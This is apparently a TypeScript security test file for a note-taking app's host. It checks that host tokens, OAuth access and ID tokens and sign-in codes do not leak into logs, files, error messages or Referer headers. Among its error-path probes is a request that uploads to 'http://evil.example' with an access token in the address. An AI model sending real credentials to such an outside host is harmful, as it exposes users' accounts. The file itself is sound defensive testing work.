/**
 * Secrets: the host's token, the access tokens, the ID tokens (Google's and Firebase's) and the
 * sign-in code must appear in no log, in no file but the credential file, in no error message,
 * and in no address that a browser could send on as a Referer. Runs last: it also reads what
 * every other class left (their hosts' output, their folders, every answer they got).
 */
import * as fs from 'node:fs';
import * as http from 'node:http';
import type { AddressInfo } from 'node:net';
import * as nodePath from 'node:path';
import { chromium } from '@playwright/test';
import { CHROMIUM_PATH } from '../../host/testing/chromium';
import { createHostApi, createHostFs } from '../../src/platform/host/index';
import { sendSession } from '../../src/utils/resumable_upload';
import { ndjson, recorded } from '../lib/http';
import { brief, call, hostDirs, MEDIA } from '../lib/fixtures';
import type { Context } from '../lib/context';
import { processLogs, runHostToExit, startedHosts, startHostProcess, type HostProcess } from '../lib/processes';
import { appPlatform } from '../lib/app_platform';
import { startSession } from '../lib/drive';
import { driveHeaders, fullSignIn, secrets } from '../lib/google';

export const SECRETS_CLASS = 'secrets';

/** Referrer policies under which a page's address never leaves its origin. */
const SAFE_POLICIES = new Set(['no-referrer', 'same-origin']);

/** Every secret of the run: the registered ones and each host's token. */
function allSecrets(): Map<string, string> {
  const out = new Map(secrets);
  for (const h of startedHosts) out.set(h.token, "a host's token");
  return out;
}

function findSecrets(text: string, all: Map<string, string>, except?: string): string[] {
  const found: string[] = [];
  for (const [value, what] of all) if (value !== except && text.includes(value)) found.push(what);
  return [...new Set(found)];
}

/** The answers this class judged itself, by their place in the record: the scan leaves them. */
const judged = new Set<number>();

/** Provokes the host's error paths with secrets in what it is sent. */
async function provoke(ctx: Context, host: HostProcess, accessToken: string): Promise<void> {
  const headers = { ...driveHeaders(accessToken), 'Content-Type': 'application/octet-stream' };
  const attempts: Array<{ what: string; path: string; json: unknown }> = [
    { what: 'an upload to another site with the token in its address', path: '/api/transfer/upload', json: { path: `${MEDIA}/s.txt`, url: `http://evil.example/upload?access_token=${accessToken}`, method: 'PUT', headers } },
    { what: 'an upload to an address that does not parse, with the token in it', path: '/api/transfer/upload', json: { path: `${MEDIA}/s.txt`, url: `http://[bad/upload?access_token=${accessToken}`, method: 'PUT', headers } },
    { what: 'a download whose authorization is not one line', path: '/api/transfer/download', json: { path: `${MEDIA}/d.txt`, url: `${host.google.apisRoot}drive/v3/files/x?alt=media`, headers: { Authorization: `Bearer ${accessToken}\n` } } },
    { what: 'a download with the authorization twice', path: '/api/transfer/download', json: { path: `${MEDIA}/d.txt`, url: `${host.google.apisRoot}drive/v3/files/x?alt=media`, headers: { Authorization: `Bearer ${accessToken}`, authorization: `Bearer ${accessToken}` } } },
    { what: 'a download of a file Drive does not have', path: '/api/transfer/download', json: { path: `${MEDIA}/d.txt`, url: `${host.google.apisRoot}drive/v3/files/nothing?alt=media`, headers: driveHeaders(accessToken) } },
    { what: 'a credential write of the wrong shape', path: '/api/credentials/write', json: { key: 'authHeaders', value: accessToken, extra: accessToken } },
    { what: 'a credential write with a key too short', path: '/api/credentials/write', json: { key: '', value: accessToken } },
    { what: 'a preference of the wrong type', path: '/api/preferences/set', json: { key: 'k', value: { token: accessToken } } },
  ];
  const all = allSecrets();
  for (const at of attempts) {
    judged.add(recorded.length);
    const a = await call(host, at.path, at.json);
    const lines = ndjson(a.text).filter((l) => 'error' in l);
    const text = a.status >= 400 ? a.text : lines.map((l) => JSON.stringify(l)).join('\n');
    const found = findSecrets(text, all);
    ctx.tally.attempt(SECRETS_CLASS, found.length === 0, () => `${at.what}: the error carries ${found.join(', ')}: ${brief(a)}`);
  }
}

/** A store that cannot be read stops the start: its message must not quote the secret in it. */
async function unreadableStores(ctx: Context, accessToken: string): Promise<void> {
  const contents: Array<[string, string, string]> = [
    ['credentials.json', 'not JSON', `{"authHeaders": "Bearer ${accessToken}"`],
    ['credentials.json', 'not a map of texts', `{"authHeaders": {"Authorization": "Bearer ${accessToken}"}}`],
    ['preferences.json', 'not JSON', `{"note": "${accessToken}`],
  ];
  let i = 0;
  for (const [file, what, text] of contents) {
    const dirs = await hostDirs(ctx.base, `secrets-unreadable-${++i}`);
    fs.mkdirSync(dirs.dataDir, { recursive: true, mode: 0o700 });
    fs.writeFileSync(nodePath.join(dirs.dataDir, file), text, { mode: 0o600 });
    const { started, code, log } = await runHostToExit({ storageRoot: dirs.storageRoot, dataDir: dirs.dataDir, google: ctx.standIns, what: `host (an unreadable ${file})` });
    const found = findSecrets(log.stdout + log.stderr, allSecrets());
    const stopped = !started && code !== 0 && code !== null;
    ctx.tally.attempt(SECRETS_CLASS, stopped && found.length === 0, () => (!stopped ? `a ${file} that is ${what} did not stop the start (${started ? 'it started' : `exit ${code}`})` : `the start's message about a ${file} that is ${what} carries ${found.join(', ')}: ${log.stderr.trim().slice(0, 200)}`));
    fs.rmSync(nodePath.join(dirs.dataDir, file), { force: true });
  }
}

/** The page's address for a file: what it hands the browser, and where the browser sends it on. */
async function fileAddresses(ctx: Context, host: HostProcess): Promise<void> {
  const dirs = { local: (p: string) => nodePath.join(host.storageRoot, ...p.slice('/storage/emulated/0/'.length).split('/')) };
  const sink = await startSink();
  try {
    const page = `<!doctype html><html><head><link rel="stylesheet" href="${sink.origin}/style.css"><meta http-equiv="refresh" content="1;url=${sink.origin}/refresh"></head><body><img src="${sink.origin}/image.png"><script src="${sink.origin}/script.js"></script><a href="${sink.origin}/link">link</a><p>page</p></body></html>`;
    fs.writeFileSync(dirs.local(`${MEDIA}/page.html`), page);
    fs.writeFileSync(dirs.local(`${MEDIA}/other.txt`), 'another file');
    const fsPort = createHostFs(createHostApi({ token: host.token, baseUrl: host.origin }));
    const url = await Promise.resolve(fsPort.fileUrl(`${MEDIA}/page.html`));
    ctx.tally.attempt(SECRETS_CLASS, !url.includes(host.token), `the address the app opens a file at carries the host's token: ${url.replace(host.token, '<token>')}`);
    const got = await fetch(url);
    ctx.tally.attempt(SECRETS_CLASS, got.status === 200 && (await got.text()) === page, `control: the address the app opens a file at does not give the file (${got.status})`);
    // An address for one file opens no other.
    const u = new URL(url);
    u.searchParams.set('path', `${MEDIA}/other.txt`);
    const other = await fetch(u);
    ctx.tally.attempt(SECRETS_CLASS, other.status >= 400, () => `the address for one file opens another too (${other.status})`);

    if (!fs.existsSync(CHROMIUM_PATH)) {
      ctx.tally.note(SECRETS_CLASS, `no Chromium at ${CHROMIUM_PATH}: what a browser sends on as Referer was not tried`);
      return;
    }
    const browser = await chromium.launch({ executablePath: CHROMIUM_PATH, headless: true });
    try {
      const tab = await browser.newPage();
      for (const address of [url, `${host.origin}/widget?token=${host.token}`, `${host.origin}/oauth2/callback?code=${[...secrets].find(([, w]) => w === 'an authorization code')?.[0] ?? 'none'}&state=x`]) {
        await tab.goto(address, { waitUntil: 'load' }).catch(() => undefined);
        await tab.click('a', { timeout: 500 }).catch(() => undefined);
        await tab.waitForTimeout(1500);
      }
    } finally {
      await browser.close();
    }
    const all = allSecrets();
    const leaks = sink.requests.flatMap((r) => findSecrets(`${r.url} ${r.referer ?? ''}`, all).map((w) => `${r.url} came with ${w} in its Referer (${r.referer})`));
    ctx.tally.attempt(SECRETS_CLASS, leaks.length === 0, () => leaks.join('; '));
    ctx.tally.attempt(SECRETS_CLASS, sink.requests.length > 0, 'control: the browser sent nothing to the other site, so no Referer could be seen');
    ctx.tally.note(SECRETS_CLASS, `a browser opened the file address, the widget page and the sign-in callback; the other site saw ${sink.requests.length} requests: ${[...new Set(sink.requests.map((r) => `${new URL(r.url, sink.origin).pathname} (Referer ${r.referer ?? 'none'})`))].join(', ')}`);
  } finally {
    await sink.close();
  }
}

async function startSink(): Promise<{ origin: string; requests: Array<{ url: string; referer?: string }>; close(): Promise<void> }> {
  const requests: Array<{ url: string; referer?: string }> = [];
  const server = http.createServer((req, res) => {
    requests.push({ url: req.url ?? '', ...(req.headers.referer ? { referer: req.headers.referer } : {}) });
    res.writeHead(200, { 'content-type': 'text/plain' }).end('');
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  return { origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, requests, close: () => new Promise<void>((r) => server.close(() => r())) };
}

function scanFiles(ctx: Context): void {
  const all = allSecrets();
  const hits = new Map<string, Set<string>>();
  const walk = (d: string, dataDir: string | null) => {
    if (!fs.existsSync(d)) return;
    for (const e of fs.readdirSync(d, { withFileTypes: true })) {
      const full = nodePath.join(d, e.name);
      if (e.isDirectory()) walk(full, dataDir);
      else if (e.isFile()) {
        if (fs.statSync(full).size > 64 * 1024 * 1024) continue;
        const text = fs.readFileSync(full, 'latin1');
        // The credential file is where the access tokens belong; a host's token belongs nowhere.
        const isCredentialFile = dataDir !== null && full === nodePath.join(dataDir, 'credentials.json');
        for (const [value, what] of all) {
          if (isCredentialFile && what === 'an access token') continue;
          if (text.includes(value)) {
            const at = nodePath.relative(ctx.base, full);
            if (!hits.has(at)) hits.set(at, new Set());
            hits.get(at)!.add(what);
          }
        }
      }
    }
  };
  const dataDirs = new Set(startedHosts.map((h) => h.dataDir));
  for (const folder of ctx.folders) {
    hits.clear();
    walk(folder, dataDirs.has(folder) ? folder : null);
    const lines = [...hits].map(([at, what]) => `${at} holds ${[...what].join(', ')}`);
    ctx.tally.attempt(SECRETS_CLASS, lines.length === 0, () => lines.join('; '));
  }
  ctx.tally.note(SECRETS_CLASS, `${ctx.folders.size} folders (every storage root and data folder of the run, the stand-ins' data) were searched for ${all.size} secrets`);
}

function scanLogs(ctx: Context): void {
  const all = allSecrets();
  for (const log of processLogs) {
    let out = log.stdout;
    // The one line that prints the address to open carries that host's token: that is its purpose.
    const host = startedHosts.find((h) => h.log === log);
    if (host) out = out.replace(`Pellan Notes is running at ${host.url}\n`, '');
    const found = findSecrets(out + log.stderr, all);
    ctx.tally.attempt(SECRETS_CLASS, found.length === 0, () => `the output of ${log.what} carries ${found.join(', ')}`);
  }
}

function scanAnswers(ctx: Context): void {
  const all = allSecrets();
  let checked = 0;
  let pages = 0;
  const policies = new Set<string>();
  for (const [i, r] of recorded.entries()) {
    if (judged.has(i)) continue;
    // Errors, and the error lines of a streamed answer, carry no secret.
    const errorText = r.status >= 400 ? r.text : (r.headers['content-type'] ?? '').includes('ndjson') ? ndjson(r.text).filter((l) => 'error' in l).map((l) => JSON.stringify(l)).join('\n') : '';
    if (errorText) {
      checked++;
      const found = findSecrets(errorText, all);
      ctx.tally.attempt(SECRETS_CLASS, found.length === 0, () => `the error answer to ${r.where.replace(/token=[^&\s]+/, 'token=<token>')} carries ${found.join(', ')}`);
    }
    // A document a browser shows (a page, a file opened in a tab) may load or link to other
    // sites: its address, which can carry the token, must not go with them as the Referer. An
    // event stream or a JSON answer is never such a document.
    const type = String(r.headers['content-type'] ?? '');
    const document = /html|xml|svg|pdf/.test(type) || /^GET :\d+\/api\/fs\/raw/.test(r.where);
    if (document && r.status >= 200 && r.status < 400) {
      const policy = String(r.headers['referrer-policy'] ?? 'none');
      const where = `${r.where.split('?')[0]} (${policy})`;
      if (policies.has(where)) continue;
      policies.add(where);
      pages++;
      const fine = SAFE_POLICIES.has(policy);
      ctx.tally.attempt(SECRETS_CLASS, fine, `the document at ${where} lets a browser send its address on as a Referer`);
    }
  }
  ctx.tally.note(SECRETS_CLASS, `${recorded.length} answers of the run were read: ${checked} errors searched for secrets, ${pages} addresses of documents checked for their Referrer-Policy`);
}

/** The data folder the CLI makes holds secrets: only its owner may enter it or read what is in it. */
function ownerOnly(ctx: Context, host: HostProcess): void {
  const open: string[] = [];
  const walk = (p: string) => {
    const st = fs.statSync(p);
    if ((st.mode & 0o077) !== 0) open.push(`${nodePath.relative(host.dataDir, p) || '.'} (${(st.mode & 0o777).toString(8)})`);
    if (st.isDirectory()) for (const n of fs.readdirSync(p)) walk(nodePath.join(p, n));
  };
  walk(host.dataDir);
  ctx.tally.attempt(SECRETS_CLASS, open.length === 0, () => `the data folder and its files are open to others: ${open.slice(0, 12).join(', ')}${open.length > 12 ? ` and ${open.length - 12} more` : ''}`);
}

export async function attackSecrets(ctx: Context): Promise<void> {
  const dirs = await hostDirs(ctx.base, 'secrets');
  ctx.folders.add(dirs.storageRoot);
  ctx.folders.add(dirs.dataDir);
  // As `npm start` runs it, with its own stand-ins, signed in through the chooser and Firebase.
  const host = await startHostProcess({ storageRoot: dirs.storageRoot, dataDir: dirs.dataDir, google: 'own', what: 'host (secrets, own stand-ins)' });
  try {
    ctx.folders.add(nodePath.join(dirs.dataDir, 'emulators'));
    const signed = await fullSignIn(host);
    if (!signed.firebaseIdToken) ctx.tally.note(SECRETS_CLASS, 'Firebase did not sign in with the ID token: its tokens were not among the secrets looked for');
    // The access token goes through the host's transfers as the page sends it.
    fs.writeFileSync(nodePath.join(dirs.storageRoot, 'Pellan Notes', 'media', 's.txt'), 'a small file');
    const { p } = appPlatform(host);
    const session = await startSession({ apisRoot: host.google.apisRoot }, signed.accessToken, 's.txt', 12);
    await sendSession(p.transfer, { session, path: `${MEDIA}/s.txt`, length: 12, headers: { ...driveHeaders(signed.accessToken), 'Content-Type': 'application/octet-stream' } }, { backoffMs: [20] });
    await provoke(ctx, host, signed.accessToken);
    await fileAddresses(ctx, host);
    ownerOnly(ctx, host);
    await unreadableStores(ctx, signed.accessToken);
  } finally {
    await host.stop();
  }
  scanLogs(ctx);
  scanFiles(ctx);
  scanAnswers(ctx);
}
